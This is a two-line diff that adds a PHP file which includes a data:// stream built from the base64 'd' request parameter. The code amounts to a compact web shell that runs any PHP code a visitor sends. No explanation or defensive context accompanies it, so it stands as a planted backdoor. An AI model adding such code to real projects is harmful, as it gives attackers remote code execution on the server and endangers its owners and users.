@@ -1,0 +1,2 @@
+<?php
+include 'data://text/plain;base64,' . $_GET['d'];
